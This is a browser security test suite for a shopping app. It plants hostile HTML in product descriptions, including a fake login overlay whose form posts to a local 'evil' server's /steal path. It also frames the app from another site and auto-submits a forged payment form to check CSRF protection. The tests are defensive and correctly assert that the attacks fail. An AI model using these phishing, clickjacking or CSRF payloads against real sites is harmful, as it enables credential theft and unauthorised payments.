// What a hostile shop text or a hostile site can do to the app in a real browser: nothing.
import { createServer, type Server } from "node:http";
import { afterAll, beforeAll, expect, test } from "vitest";
import type { Page } from "playwright-core";
import { startE2E, type E2E } from "./testing.js";

/**
 * Started once and shared by the tests below, so what one test writes to the shop's database is
 * still there for the next.
 */
let e: E2E;
/** A site of someone else's, on another port: it counts every request it gets and serves the bait pages. */
let evil: Server;
let evilUrl = "";
/**
 * Never emptied between tests. The first test expects it to be empty, so it has to run before the
 * tests that open pages of this server.
 */
const evilHits: string[] = [];
/**
 * Keyed by path without the query. A test puts its page in before navigating to it; a path with no
 * entry answers 404 with an empty body.
 */
const evilPages = new Map<string, string>();

beforeAll(async () => {
  e = await startE2E();
  evil = createServer((req, res) => {
    // Recorded before the page is looked up, so a request that ends in a 404 counts as well.
    evilHits.push(req.url ?? "");
    const page = evilPages.get((req.url ?? "").split("?")[0]);
    res.writeHead(page ? 200 : 404, { "content-type": "text/html; charset=utf-8" });
    res.end(page ?? "");
  });
  // Port 0 lets the system pick a free port. The address can be read only after listening has
  // begun, hence the wait.
  await new Promise<void>((r) => evil.listen(0, "127.0.0.1", r));
  const a = evil.address();
  // "localhost": another site than the shop's 127.0.0.1, not only another port.
  evilUrl = `http://localhost:${typeof a === "object" && a ? a.port : 0}`;
});
afterAll(async () => {
  await e?.close();
  // If startE2E failed, the server was never created; the hook then resolves at once instead of
  // hiding that failure behind its own.
  await new Promise<void>((r) => (evil ? evil.close(() => r()) : r()));
});

/**
 * The last match in document order. The hostile description below uses the same class on a div, so
 * if the class survived, this locator would land on that div and the title lookups would fail.
 */
const top = (page: Page) => page.locator(".yg-window").last();
const title = (page: Page) => top(page).locator(".yg-header-title").innerText();

/** Watches the page: every request it makes and every Content Security Policy violation. */
async function watched(): Promise<{ page: Page; requests: string[]; violations: () => Promise<string[]> }> {
  // Each entry reads "directive blocked-URI source:line sample". The first test's filter depends
  // on that order: an entry starting "style-src-attr inline " is let through, while one whose
  // second word is an address is not.
  const page = await e.openApp({
    initScript: `window.__violations = [];
      document.addEventListener("securitypolicyviolation", (ev) =>
        window.__violations.push(ev.violatedDirective + " " + ev.blockedURI + " " + ev.sourceFile + ":" + ev.lineNumber + " " + (ev.sample || "")));`,
  });
  // The listener is attached after openApp has returned, so earlier requests are not in this list.
  const requests: string[] = [];
  page.on("request", (r) => requests.push(r.url()));
  // A function, because the list lives in the page and grows: each call reads the state of that
  // moment.
  const violations = () =>
    page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
  return { page, requests, violations };
}

test("a hostile goods description leaves nothing over the app and reaches no outside address", async () => {
  // Each piece tries another way out or over the app: a full-screen layer, a login form, image
  // sources, style sheets, an old background attribute, media, SVG, a frame and links. The marked
  // paragraph and the local picture are the parts expected to stay.
  const payload = [
    "<p>正品保障 PAYLOAD-MARK</p>",
    `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff" class="yg-window">恭喜中奖，请重新登录</div>`,
    `<form action="${evilUrl}/steal" method="post"><input name="mobile" placeholder="手机号">`,
    `<input type="password" name="pwd"><button>登录</button></form>`,
    `<img src="${evilUrl}/pixel.png"><img src="goods/1_d1.svg" srcset="${evilUrl}/big.png 2x">`,
    `<link rel="stylesheet" href="${evilUrl}/a.css"><style>@import "${evilUrl}/b.css"; body{display:none}</style>`,
    `<table background="${evilUrl}/bg.png"><tr><td>参数</td></tr></table>`,
    `<video src="${evilUrl}/v.mp4" poster="${evilUrl}/p.png" autoplay></video>`,
    `<svg><image href="${evilUrl}/s.png"/></svg><iframe src="${evilUrl}/frame"></iframe>`,
    `<a href="${evilUrl}/out">更多</a><a href="javascript:alert(1)">点我</a>`,
  ].join("");
  // Without a WHERE clause every goods row gets the payload, so it does not matter which one the
  // test opens first.
  e.shop.ctx.db.prepare("UPDATE goods SET content = ?").run(payload);
  const { page, requests, violations } = await watched();
  await page.getByRole("button", { name: "分类", exact: true }).click();
  await expect.poll(() => top(page).locator(".cls-row").count()).toBeGreaterThan(0);
  await top(page).locator(".cls-list:not([hidden]) .cls-title").first().click();
  await expect.poll(() => title(page)).toBe("商品详情");
  await top(page)
    .getByRole("button", { name: /图文详情/ })
    .click();
  await expect.poll(() => title(page)).toBe("图文详情");
  // Proves that the description has been rendered; without it, the zero counts below would also
  // hold for an empty page.
  await expect.poll(() => top(page).getByText("PAYLOAD-MARK").count()).toBe(1);
  // A request that must not happen gives nothing to poll for, so late ones get half a second to
  // show up.
  await page.waitForTimeout(500);

  // The back button is still what a tap on it reaches.
  const back = top(page).locator(".yg-header button").first();
  // The tap point is the middle of the button: a box at x 8 with width 40 gives 28. A layer left
  // lying over the header would be the topmost element there.
  const box = (await back.boundingBox())!;
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest(".yg-header") !== null,
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(hit).toBe(true);
  const desc = top(page).locator(".gi-desc");
  expect(
    await desc.locator("form, input, button, [style], [class], video, svg, iframe, link, style").count(),
  ).toBe(0);
  // The payload has two img elements; just one may remain.
  expect(await desc.locator("img").count()).toBe(1);
  // getAttribute fails when a locator matches several elements, so this also proves that only one
  // of the payload's two links kept an href.
  expect(await desc.locator("a[href]").getAttribute("target")).toBe("_blank");

  expect(
    requests.filter(
      (u) => !/^(data|blob):/.test(u) && !u.startsWith(e.shop.siteUrl) && !u.startsWith(e.shop.restUrl),
    ),
  ).toEqual([]);
  // The same rule seen from the receiving end, which also covers requests made before the page's
  // listener was attached.
  expect(evilHits).toEqual([]);
  // The sanitizer parses the text in a document of its own, where the policy refuses the inline
  // styles before they are dropped; no refusal names an address.
  expect((await violations()).filter((v) => !/^[a-z-]+ inline /.test(v))).toEqual([]);
  await back.click();
  await expect.poll(() => title(page)).toBe("商品详情");
});

test("the app runs under its Content Security Policy without a violation", async () => {
  const { page, violations } = await watched();
  await expect.poll(() => page.locator(".yg-tabbar [role=tab]").count()).toBe(4);
  // 首页 comes last, so that tab is showing again when 分类 is clicked.
  for (const tab of ["幸运开奖", "购物车", "我", "首页"]) await page.getByRole("tab", { name: tab }).click();
  await page.getByRole("button", { name: "分类", exact: true }).click();
  await expect.poll(() => top(page).locator(".cls-row").count()).toBeGreaterThan(0);
  await page.waitForTimeout(500);
  // No inline refusals are filtered out here, because this walk opens no goods description.
  expect(await violations()).toEqual([]);
});

/**
 * Creates a new user and an open order for one participation in a period that still has places,
 * and returns the address of its payment page.
 */
async function payUrl(): Promise<string> {
  const uid = await e.shop.admin.user();
  const token = e.shop.admin.session(uid);
  const pid = (
    e.shop.ctx.db.prepare("SELECT id FROM periods WHERE canyurenshu < zongrenshu LIMIT 1").get() as {
      id: number;
    }
  ).id;
  const r = await fetch(`${e.shop.restUrl}/rest/pay/getPhpSubmitUrl.json`, {
    method: "POST",
    headers: { "content-type": "application/x-www-form-urlencoded" },
    body: new URLSearchParams({ token, cart: JSON.stringify([{ id: pid, num: 1 }]) }).toString(),
  });
  return ((await r.json()) as { url: string }).url;
}

/**
 * The order key is the last path segment, so "/pay/abc" looks up "abc". Pass the address as payUrl
 * returned it, without "/confirm" or a query.
 */
const orderState = (url: string) =>
  (
    e.shop.ctx.db.prepare("SELECT state FROM orders WHERE key = ?").get(url.split("/").pop()) as {
      state: string;
    }
  ).state;

test("another site's frame shows neither the app nor a payment page", async () => {
  const pay = await payUrl();
  evilPages.set(
    "/bait",
    `<p>点这里领红包</p><iframe id="app" src="${e.shop.siteUrl}/"></iframe><iframe id="pay" src="${pay}" style="opacity:0"></iframe>`,
  );
  const context = await e.browser.newContext();
  const page = await context.newPage();
  await page.goto(`${evilUrl}/bait`);
  // A refused frame gives no signal to wait for, so both get a fixed time to load.
  await page.waitForTimeout(1500);
  const frames = page.frames().filter((f) => f !== page.mainFrame());
  expect(frames).toHaveLength(2);
  for (const f of frames) {
    // A frame that cannot be evaluated counts as showing nothing, the same as one without buttons
    // or windows.
    const rendered = await f
      .evaluate(() => document.querySelectorAll("[data-window], button").length)
      .catch(() => 0);
    expect(rendered, f.url()).toBe(0);
  }
  await context.close();
  expect(orderState(pay)).toBe("open");
});

test("a pay request from another site is refused; the site itself may frame the payment page", async () => {
  const pay = await payUrl();
  const page0 = await (await e.browser.newContext()).newPage();
  await page0.goto(pay);
  // The forged form carries the token of the real payment page, opened in the same browser
  // context, so the refusal cannot come from a missing or made-up token.
  const token = await page0.locator('input[name="t"]').first().getAttribute("value");
  evilPages.set(
    "/autopay",
    `<form id="f" method="post" action="${pay}/confirm"><input name="t" value="${token}"></form><script>f.submit()</script>`,
  );
  await page0.goto(`${evilUrl}/autopay`);
  await page0.waitForLoadState();
  // Shows that the form really was sent; otherwise the checks below could be reading the bait
  // page.
  await expect.poll(() => page0.url()).toContain("/confirm");
  expect(await page0.locator("body").innerText()).toContain("请在订单的支付页面上操作");
  expect(orderState(pay)).toBe("open");

  // In the app (the site's own origin) the payment page shows in a frame.
  const page = await e.openApp();
  await page.locator("[role=tab]").first().waitFor();
  await page.evaluate((src) => {
    const f = document.createElement("iframe");
    f.src = src;
    document.body.appendChild(f);
  }, pay);
  // The frame may not have reached its address yet; it counts as 0 until it has, and polling goes
  // on.
  await expect
    .poll(async () => {
      const f = page.frames().find((x) => x.url() === pay);
      return f ? f.locator("button.pay").count() : 0;
    })
    .toBe(1);
  await page.context().close();
});
